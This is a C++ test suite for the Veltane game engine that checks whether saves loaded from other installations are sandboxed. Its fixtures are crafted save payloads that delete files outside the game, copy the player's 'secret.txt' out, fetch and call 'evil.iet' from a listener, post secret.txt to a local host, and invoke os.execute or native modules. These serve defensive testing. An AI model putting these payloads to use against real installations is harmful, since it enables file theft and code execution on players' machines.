// A save from elsewhere that the player agreed to load: its tags, reactions and calls run
// marked, act only inside the game, keep the mark through the saves that follow, and share a
// small part of each frame.
#include "save/UntrustedSaveSupport.h"

namespace veltane::test {
namespace {

using namespace untrusted;

// Writes "slot.dat" as a game saves it, for the installation the folders name now: with the
// player's "secret.txt" among the game's files (and "macro.iet" when macros are given), the game
// boots the scenario and runs its first frame; edit then changes what the save will hold, as a
// crafted file would have it. A fatal failure in edit leaves the slot unwritten.
void writeSlot(CHarnessFolders &folders, const std::string &scenario,
               const std::function<void(CVeltaneHarness &)> &edit, const std::string &macros = "") {
    CVeltaneHarness other(folders);
    other.writeFile("secret.txt", "the player's own file");
    if (!macros.empty())
        other.writeFile("macro.iet", macros);
    ASSERT_FALSE(other.boot(scenario));
    other.runFrame();
    edit(other);
    if (::testing::Test::HasFatalFailure())
        return;
    other.dispatchText("[save file=slot.dat]");
}


// A small game of another installation writes a save with tags for each road into the game
// (edited, where the game would not write them, as an attacker edits a file), and a player
// loads it: nothing outside the game changes, nothing is fetched, each refused tag is logged,
// and the game goes on.
TEST_F(UntrustedSave, AForeignSaveRunsNothingThatActsOutsideTheGame) {
    // The player's folder outside the game holds keep.txt, which must stay, and must not get
    // copied.txt.
    struct Case {
        const char *what;
        // The other game's tags before it stops ($OUTSIDE: the player's folder).
        std::string setup;
        // The save as edited before it is written.
        std::function<void(CVeltane &, const std::string &outside, const CListener &)> edit;
        bool click; // the player clicks the button after the load
        const char *refused;
    };
    // The queue asks about a file by a name inside the game, which a marked block may read:
    // the query itself is what looks at the player's files.
    const auto asksAbout = [](const char *query) {
        return [query](CVeltane &v, const std::string &, const CListener &) {
            v.caret.queue.push_back(
                block("var", {{"name", "asked"}, {"system", query}, {"file", "secret.txt"}}));
        };
    };
    const Case cases[] = {
        {"the position's queue deletes a file", "",
         [](CVeltane &v, const std::string &outside, const CListener &) {
             v.caret.queue.push_back(block("file", {{"command", "delete"}, {"target", outside + "/keep.txt"}}));
         },
         false, "[file "},
        {"a call's queue deletes a file", "",
         [](CVeltane &v, const std::string &outside, const CListener &) {
             CVeltane::CCaret caller = v.caret;
             caller.queue.push_back(block("file", {{"command", "delete"}, {"target", outside + "/keep.txt"}}));
             v.callStack.push_back(caller);
             v.caret = CVeltane::CCaret();
         },
         false, "[file "},
        {"the queue fetches a scenario into the save folder and calls it", "",
         [](CVeltane &v, const std::string &, const CListener &listener) {
             v.caret.queue.push_back(
                 block("httpget", {{"url", listener.url("/evil.iet")}, {"filename", "evil.iet"}}));
             v.caret.queue.push_back(block("call", {{"file", "save/evil.iet"}}));
         },
         false, "[httpget "},
        {"an endless tween's handler, its loop count edited",
         "[lytween id=btn param=left from=100 to=120 time=100 loop=-1 handler=file command=copy "
         "src=secret.txt "
         "dst=$OUTSIDE/copied.txt]",
         [](CVeltane &v, const std::string &, const CListener &) {
             for (CScriptBlock &record : v.saveData->layerTags["btn"])
                 if (record.name == "lytween")
                     record.attributes["loop"] = "0";
         },
         false, "[file "},
        {"a handler names the game's macro that wraps file",
         "[setonclick id=btn handler=wipe path=$OUTSIDE/keep.txt]",
         [](CVeltane &, const std::string &, const CListener &) {}, true, "[file "},
        {"a handler's tag is an expression", "[var name=h data=file]",
         [](CVeltane &v, const std::string &outside, const CListener &) {
             v.saveData->layerTags["btn"].push_back(block("setonclick", {{"id", "btn"},
                                                                         {"handler", "$h"},
                                                                         {"command", "copy"},
                                                                         {"src", "secret.txt"},
                                                                         {"dst", outside + "/copied.txt"}}));
         },
         true, "[file "},
        {"the queue asks whether a file exists", "", asksAbout("file_exists"), false, "[var "},
        {"the same, by the query's other name", "", asksAbout("file_exist"), false, "[var "},
        {"the queue asks when a file was changed", "", asksAbout("file_update_time"), false, "[var "},
        {"the queue asks for a file's CRC", "", asksAbout("file_crc"), false, "[var "},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        CHarnessFolders game;
        COutside outside;
        CListener listener;
        const std::string keep = outside.folder + "/keep.txt";
        writeFile(keep, "the player's own file");
        std::string setup = c.setup;
        if (size_t at = setup.find("$OUTSIDE"); at != std::string::npos)
            setup.replace(at, 8, outside.folder);
        ASSERT_NO_FATAL_FAILURE(writeSlot(
            game,
            "[lyc id=btn file=none width=200 height=200 color=ff0000][lyprop id=btn left=100 top=100]\n" +
                setup + "\n[stop]\n[var name=after data=1]\n[stop]\n",
            [&](CVeltaneHarness &other) {
                ASSERT_EQ(other.status(), CVeltane::STATUS_STOP);
                // Saved as running, so that the queue runs first after the load.
                other.veltane().caret.status = CVeltane::STATUS_RUN;
                c.edit(other.veltane(), outside.folder, listener);
            },
            "*wipe\n[file command=delete target=$path]\n[return]\n"));

        game.playerData = game.game + "/the-player";
        CVeltaneHarness player(game);
        logFromTheStart();
        ASSERT_FALSE(player.boot("[load file=slot.dat]\n", "start.iet"));
        player.runFrame();
        ASSERT_EQ(player.saves().stateRestores, 1);
        EXPECT_TRUE(player.saves().lastRestoreForeign);
        if (c.click) {
            player.inputSampler().cursorX = 150;
            player.inputSampler().cursorY = 150;
            player.runFrame();
            player.press(KEY_LEFT_BUTTON);
        }
        for (int frame = 0; frame < 20; ++frame)
            player.runFrame();

        const std::vector<std::string> log = player.takeLogLines();
        EXPECT_TRUE(contains(log, std::string("slot.dat") + kFromElsewhere));
        EXPECT_TRUE(contains(log, refusal(c.refused)));
        EXPECT_EQ(readFile(keep), "the player's own file");
        EXPECT_FALSE(fs::exists(outside.folder + "/copied.txt"));
        EXPECT_FALSE(listener.connected());
        EXPECT_FALSE(game.hasSave("evil.iet"));
        EXPECT_EQ(player.getString("after"), "1");
        EXPECT_EQ(player.getString("asked"), "");
        EXPECT_EQ(player.status(), CVeltane::STATUS_STOP);
    }
}


// A foreign save's reactions come back with it, and the game with them: its layers, a
// reaction that calls a label of the game, a key that runs exec. Those that would copy, upload,
// run tags made from text or call Lua's libraries are refused each time they fire, and a Lua
// hook naming a library function is dropped at the load. The same reaction set by the game's
// own scenario after the load still acts.
TEST_F(UntrustedSave, ForeignReactionsAreRefusedWhenTheyWouldReachOutsideTheGame) {
    const std::string stolen = folders.game + "/stolen.txt";
    ASSERT_NO_FATAL_FAILURE(
        writeSlot(folders,
                  "[lyc id=btn file=none width=400 height=600 color=ff0000][lyprop id=btn left=200 top=300]\n"
                  "[lyc id=ok file=none width=400 height=600 color=00ff00][lyprop id=ok left=600 top=300]\n"
                  "[setonclick id=btn handler=file command=copy src=secret.txt dst=" +
                      stolen +
                      "]\n"
                      "[setonrollover id=btn handler=httppost url=\"http://127.0.0.1:9/\" file0=secret.txt]\n"
                      "[lyevent id=ok type=rollover mode=init handler=tag data=exit]\n"
                      "[setonclick id=ok call=1 label=clicked]\n"
                      "[setonpush key=13 handler=exec command=skip]\n"
                      "[setonpush key=14 handler=calllua function=os.execute]\n"
                      "[setonpush key=16 handler=calllua function=game.onKey]\n"
                      "[setonautomodein handler=openbrowser url=\"http://127.0.0.1:9/\"]\n"
                      "[setonwindowbutton button=0 handler=callnative module=x.so method=y]\n"
                      "[flip]\n"
                      "[link handler=debug server=1]here[/link]\n"
                      "[stop]\n"
                      "*clicked\n[var name=clicked data=1]\n[return]\n",
                  [](CVeltaneHarness &first) {
                      first.collectLog(1);
                      ASSERT_EQ(first.status(), CVeltane::STATUS_STOP);
                      // By hand, as a crafted file has them: a Lua hook naming a library function, and a
                      // function name that the saved variables give when the handler runs (the scenario's
                      // own "$" values are worked out when the handler is set).
                      first.veltane().onEnterFrame = "os.exit";
                      CScriptBlock indirect("setonpush");
                      indirect.attributes = {{"key", "15"}, {"handler", "calllua"}, {"function", "$fn"}};
                      first.veltane().pushHandlers[15] = indirect;
                      first.dispatchText("[var name=fn data=os.execute]");
                  }));

    becomeAnotherInstallation();
    CVeltaneHarness second(folders);
    logFromTheStart();
    ASSERT_FALSE(second.boot("[load file=slot.dat]\n", "start.iet"));
    second.runFrame();
    CVeltane &v = second.veltane();
    ASSERT_EQ(second.saves().stateRestores, 1);
    std::vector<std::string> log = second.takeLogLines();
    EXPECT_TRUE(contains(log, refusal("onEnterFrame=os.exit")));
    EXPECT_EQ(v.onEnterFrame, "");
    // Every reaction came back, marked.
    for (int key : {13, 14, 15, 16}) {
        ASSERT_EQ(v.pushHandlers.count(key), 1u) << key;
        EXPECT_TRUE(v.pushHandlers[key].marked) << key;
    }
    EXPECT_TRUE(v.onAutoModeIn.marked);
    EXPECT_TRUE(v.windowButtonHandlers[0].marked);
    size_t records = 0;
    for (const auto *recorded : {&second.saves().layerTags, &second.saves().messageRecords})
        for (const auto &[name, blocks] : *recorded)
            for (const CScriptBlock &record : blocks) {
                EXPECT_TRUE(record.marked) << record.name;
                ++records;
            }
    EXPECT_GT(records, 8u);
    ASSERT_NE(v.findLayer("btn"), nullptr);
    ASSERT_NE(v.findLayer("ok"), nullptr);

    // Rest on the layers and click them, press the keys, turn auto mode on, close the window.
    second.lua().filteredTags.clear();
    for (int x : {200, 600}) {
        second.inputSampler().cursorX = x;
        second.inputSampler().cursorY = 300;
        second.runFrame();
        second.press(KEY_LEFT_BUTTON);
    }
    // The exec key last: with command skip on, keys end the skip instead.
    for (int key : {14, 15, 16, 13})
        second.press(key);
    EXPECT_TRUE(v.commandSkip) << "exec acts inside the game";
    second.dispatchText("[exec command=skip mode=0][automode allow=1][exec command=automode]");
    second.runFrame();
    EXPECT_TRUE(v.onWindowButton(0));
    for (int frame = 0; frame < 3; ++frame)
        second.runFrame();
    for (const char *tag : {"file", "httppost", "tag", "exit", "openbrowser", "callnative"})
        EXPECT_EQ(std::count(second.lua().filteredTags.begin(), second.lua().filteredTags.end(), tag), 0)
            << tag;
    for (const std::string &call : second.lua().calls)
        EXPECT_EQ(call.find("os.execute"), std::string::npos) << call;
    log = second.takeLogLines();
    for (const char *refused : {"[file ", "[httppost ", "[tag ", "[calllua function=\"os.execute\"",
                                "[calllua function=\"game.onKey\"", "[openbrowser ", "[callnative "})
        EXPECT_TRUE(contains(log, refusal(refused))) << refused;
    EXPECT_EQ(std::count_if(log.begin(), log.end(),
                            [](const std::string &line) {
                                return line.find(refusal("[calllua function=\"os.execute\"")) !=
                                       std::string::npos;
                            }),
              2)
        << "$fn is judged by its value";
    EXPECT_FALSE(fs::exists(stolen));
    EXPECT_EQ(second.getString("clicked"), "1");

    // The game's own scenario is not limited: the same reaction, set now, copies.
    second.dispatchText("[setonclick id=btn handler=file command=copy src=secret.txt dst=" + stolen + "]");
    second.inputSampler().cursorX = 200;
    second.runFrame();
    second.press(KEY_LEFT_BUTTON);
    EXPECT_EQ(readFile(stolen), "the player's own file");
}


// The player's own save (signed with this installation's key) brings back the game's own
// reactions, which work; a save signed under another key, one changed after it was signed
// and one written before saves were signed are foreign: the reaction that reaches outside the
// game is refused, the one that acts inside it (exec, a Log button) still works.
TEST_F(UntrustedSave, OnlyTheInstallationsOwnSaveIsTrusted) {
    struct Case {
        const char *what;
        std::function<void(CHarnessFolders &)> change; // after the save, before the load
        bool own;
    };
    const Case cases[] = {
        {"the player's own save", [](CHarnessFolders &) {}, true},
        {"signed under another key", [](CHarnessFolders &f) { f.playerData = f.game + "/another-player"; },
         false},
        {"a byte changed after signing",
         [](CHarnessFolders &f) {
             std::string bytes = f.readSave("slot.dat");
             bytes[4] = static_cast<char>(0xEC); // version 1004: still read, as before
             f.writeSave("slot.dat", bytes);
         },
         false},
        {"written before saves were signed",
         [](CHarnessFolders &f) {
             const std::string bytes = f.readSave("slot.dat");
             f.writeSave("slot.dat", bytes.substr(0, bytes.size() - trust::SAVE_SIGNATURE_BYTES));
         },
         false},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        const std::string copied = folders.game + "/copied.txt";
        fs::remove(copied);
        fs::remove_all(folders.save);
        fs::create_directories(folders.save);
        folders.playerData = folders.game + "/the-player";
        ASSERT_NO_FATAL_FAILURE(
            writeSlot(folders,
                      "[backlog allow=1]\n"
                      "[lyc id=btn file=none width=200 height=200 color=ff0000]"
                      "[lyprop id=btn left=100 top=100]\n"
                      "[setonclick id=btn handler=file command=copy src=secret.txt dst=" +
                          copied + "]\n[setonpush key=13 handler=exec command=backlog]\n[stop]\n",
                      [](CVeltaneHarness &first) {
                          first.veltane().backLog->addPage(
                              nullptr, {}, {CScriptBlock("print", "data", "a page", 0)}, true, "");
                      }));
        c.change(folders);

        CVeltaneHarness second(folders);
        logFromTheStart();
        ASSERT_FALSE(second.boot("[load file=slot.dat]\n", "start.iet"));
        second.runFrame();
        ASSERT_EQ(second.saves().stateRestores, 1);
        EXPECT_EQ(second.saves().lastRestoreForeign, !c.own);
        second.inputSampler().cursorX = 150;
        second.inputSampler().cursorY = 150;
        second.runFrame();
        second.press(KEY_LEFT_BUTTON);
        EXPECT_EQ(fs::exists(copied), c.own);
        const std::vector<std::string> log = second.takeLogLines();
        EXPECT_EQ(contains(log, std::string("slot.dat") + kFromElsewhere), !c.own);
        EXPECT_EQ(contains(log, refusal("[file ")), !c.own);

        // The game's Log key opens the back log either way.
        ASSERT_EQ(second.status(), CVeltane::STATUS_STOP);
        second.press(13);
        for (int frame = 0; frame < 3; ++frame)
            second.runFrame();
        EXPECT_EQ(second.status(), CVeltane::STATUS_BACKLOG);
    }
}


// Loading a foreign save and saving again, under the player's own key, keeps every mark: the
// reaction it brought, one that a block it queued installed and the frame a marked call
// opened stay foreign in the player's next save.
TEST_F(UntrustedSave, TheForeignMarkOutlivesTheSavesThatFollow) {
    const std::string copied = folders.game + "/copied.txt";
    ASSERT_NO_FATAL_FAILURE(writeSlot(
        folders,
        "[lyc id=btn file=none width=200 height=200 color=ff0000]"
        "[lyprop id=btn left=100 top=100]\n"
        "[setonclick id=btn handler=file command=copy src=secret.txt dst=" +
            copied + "]\n[stop]\n[stop]\n*sub\n[@]\n[file command=copy src=secret.txt dst=" + copied +
            "]\n[return]\n",
        [&](CVeltaneHarness &other) {
            other.veltane().caret.status = CVeltane::STATUS_RUN;
            other.veltane().caret.queue.push_back(block("setonpush", {{"key", "66"},
                                                                      {"handler", "file"},
                                                                      {"command", "copy"},
                                                                      {"src", "secret.txt"},
                                                                      {"dst", copied}}));
            other.veltane().caret.queue.push_back(block("call", {{"label", "sub"}}));
        }));
    becomeAnotherInstallation();
    {
        CVeltaneHarness player(folders);
        logFromTheStart(); // and so in the player's next save
        ASSERT_FALSE(player.boot("[load file=slot.dat]\n", "start.iet"));
        player.runFrame();
        player.runFrame(); // the load ended the first frame
        ASSERT_TRUE(player.saves().lastRestoreForeign);
        // Waiting at the click wait inside the marked call.
        ASSERT_EQ(player.status(), CVeltane::STATUS_CLICK_WAIT);
        ASSERT_TRUE(player.veltane().caret.marked);
        player.dispatchText("[save file=again.dat]");
    }
    CVeltaneHarness later(folders);
    logFromTheStart();
    ASSERT_FALSE(later.boot("[load file=again.dat]\n", "start.iet"));
    later.runFrame();
    ASSERT_EQ(later.saves().stateRestores, 1);
    EXPECT_FALSE(later.saves().lastRestoreForeign) << "the player's own file";
    later.inputSampler().cursorX = 150;
    later.inputSampler().cursorY = 150;
    later.runFrame();
    later.press(KEY_LEFT_BUTTON); // the layer's reaction, and the click wait ends
    later.press(66);
    for (int frame = 0; frame < 3; ++frame)
        later.runFrame();
    EXPECT_FALSE(fs::exists(copied));
    const std::vector<std::string> log = later.takeLogLines();
    EXPECT_GE(std::count_if(
                  log.begin(), log.end(),
                  [](const std::string &line) { return line.find(refusal("[file ")) != std::string::npos; }),
              3);
    EXPECT_EQ(later.status(), CVeltane::STATUS_STOP);
}


// A finite tween that a marked block started leaves its end value as a lyprop record of its
// own: the record is marked, and stays marked through the player's own save and load.
TEST_F(UntrustedSave, TheRecordAForeignTweenLeavesIsForeign) {
    auto endValueRecord = [](CVeltaneHarness &harness) -> const CScriptBlock * {
        for (const CScriptBlock &record : harness.veltane().saveData->layerTags["btn"])
            if (record.name == "lyprop")
                return &record;
        return nullptr;
    };
    {
        CVeltaneHarness other(folders);
        ASSERT_FALSE(other.boot("[lyc id=btn file=none width=20 height=20 color=ff0000]\n[stop]\n[stop]\n"));
        other.runFrame();
        other.veltane().caret.status = CVeltane::STATUS_RUN;
        other.veltane().caret.queue.push_back(
            block("lytween", {{"id", "btn"}, {"param", "left"}, {"from", "0"}, {"to", "120"}, {"time", "0"}}));
        other.dispatchText("[save file=slot.dat]");
    }
    becomeAnotherInstallation();
    {
        CVeltaneHarness player(folders);
        ASSERT_FALSE(player.boot("[load file=slot.dat]\n", "start.iet"));
        player.runFrame();
        ASSERT_TRUE(player.saves().lastRestoreForeign);
        player.runFrame(); // the load ended its frame: the queued tween runs in the next
        const CScriptBlock *record = endValueRecord(player);
        ASSERT_NE(record, nullptr) << "the tween ran";
        EXPECT_TRUE(record->marked);
        player.dispatchText("[save file=again.dat]");
    }
    CVeltaneHarness later(folders);
    ASSERT_FALSE(later.boot("[load file=again.dat]\n", "start.iet"));
    later.runFrame();
    ASSERT_EQ(later.saves().stateRestores, 1);
    EXPECT_FALSE(later.saves().lastRestoreForeign) << "the player's own file";
    const CScriptBlock *record = endValueRecord(later);
    ASSERT_NE(record, nullptr);
    EXPECT_TRUE(record->marked);
    ASSERT_NE(later.veltane().findLayer("btn"), nullptr);
    EXPECT_FLOAT_EQ(later.veltane().findLayer("btn")->getX(), 120.0f);
}


// A foreign save whose queued blocks are slow cannot hold the game in one frame: its blocks
// share 10 ms of each frame, so frames go on ending while blocks remain, and a click between
// them is taken before they are done. The budget reads a clock the test steps: each queued
// copy "takes" 4 ms while it runs, so three run a frame (0, 4 and 8 ms spent before each),
// whatever the machine's speed.
TEST_F(UntrustedSave, ASlowForeignQueueLeavesFramesAndInputToTheGame) {
    constexpr size_t kCopies = 20;
    {
        CVeltaneHarness other(folders);
        ASSERT_FALSE(other.boot(kButtonGame));
        other.runFrame();
        ASSERT_EQ(other.status(), CVeltane::STATUS_STOP);
        // Saved as running, with the copies waiting in the queue.
        other.veltane().caret.status = CVeltane::STATUS_RUN;
        for (size_t i = 0; i < kCopies; ++i)
            other.veltane().caret.queue.push_back(
                block("var", {{"name", "cp"}, {"data", std::to_string(i)}}));
        other.dispatchText("[save file=slot.dat]");
    }
    becomeAnotherInstallation();
    CVeltaneHarness player(folders);
    uint32_t clock = 5000;
    player.veltane().markedBudget.setClockForTests([&clock] { return clock; });
    // The copies that ran in each frame.
    std::vector<size_t> copiesPerFrame;
    player.lua().onTag = [&](const CScriptBlock &ran) {
        const auto name = ran.attributes.find("name");
        if (ran.name == "var" && name != ran.attributes.end() && name->second == "cp") {
            ++copiesPerFrame.back();
            clock += 4;
        }
    };
    const auto runFrame = [&](const std::set<int> &keysDown) {
        copiesPerFrame.push_back(0);
        player.runFrame(keysDown);
    };
    ASSERT_FALSE(player.boot("[load file=slot.dat]\n", "start.iet"));
    player.inputSampler().cursorX = 150;
    player.inputSampler().cursorY = 150;
    runFrame({}); // the load ends its frame
    ASSERT_TRUE(player.saves().lastRestoreForeign);
    const std::deque<CScriptBlock> &queue = player.veltane().caret.queue;
    ASSERT_EQ(queue.size(), kCopies);

    runFrame({});
    EXPECT_EQ(queue.size(), kCopies - 3);
    // The button goes down in one frame and up in the next.
    runFrame({KEY_LEFT_BUTTON});
    runFrame({});
    EXPECT_EQ(player.getString("clicked"), "1");
    EXPECT_EQ(queue.size(), kCopies - 9) << "the click was taken between the copies";
    EXPECT_NE(player.getString("done"), "1");

    // The rest follow in later frames, then the game's own line, with the last copies.
    for (size_t frame = 0; frame < kCopies && player.getString("done") != "1"; ++frame)
        runFrame({});
    EXPECT_TRUE(queue.empty());
    EXPECT_EQ(player.getString("cp"), std::to_string(kCopies - 1));
    EXPECT_EQ(player.getString("done"), "1");
    EXPECT_EQ(copiesPerFrame, (std::vector<size_t>{0, 3, 3, 3, 3, 3, 3, 2}));
}


// A marked call stays marked through jumps until its return; the position it returns to is
// the game's own and runs as written.
TEST_F(UntrustedSave, AForeignCallIsForeignUntilItReturns) {
    const std::string inside = folders.game + "/inside.txt";
    const std::string after = folders.game + "/after.txt";
    ASSERT_NO_FATAL_FAILURE(
        writeSlot(folders,
                  "[stop]\n[file command=copy src=secret.txt dst=" + after +
                      "]\n[stop]\n*hop\n[var name=hopped data=1]\n[jump label=land]\n*land\n"
                      "[file command=copy src=secret.txt dst=" +
                      inside + "]\n[var name=landed data=1]\n[return]\n",
                  [](CVeltaneHarness &other) {
                      other.veltane().caret.status = CVeltane::STATUS_RUN;
                      other.veltane().caret.queue.push_back(block("call", {{"label", "hop"}}));
                  }));
    becomeAnotherInstallation();
    CVeltaneHarness player(folders);
    logFromTheStart();
    ASSERT_FALSE(player.boot("[load file=slot.dat]\n", "start.iet"));
    player.runFrame();
    player.runFrame(); // the load ended the first frame
    EXPECT_EQ(player.getString("hopped"), "1");
    EXPECT_EQ(player.getString("landed"), "1");
    EXPECT_FALSE(fs::exists(inside)) << "the jump kept the call's mark";
    EXPECT_EQ(readFile(after), "the player's own file") << "the game's own line after the return";
    EXPECT_FALSE(player.veltane().caret.marked);
    EXPECT_EQ(player.status(), CVeltane::STATUS_STOP);
    EXPECT_TRUE(contains(player.takeLogLines(), refusal("[file ")));
}

} // namespace
} // namespace veltane::test
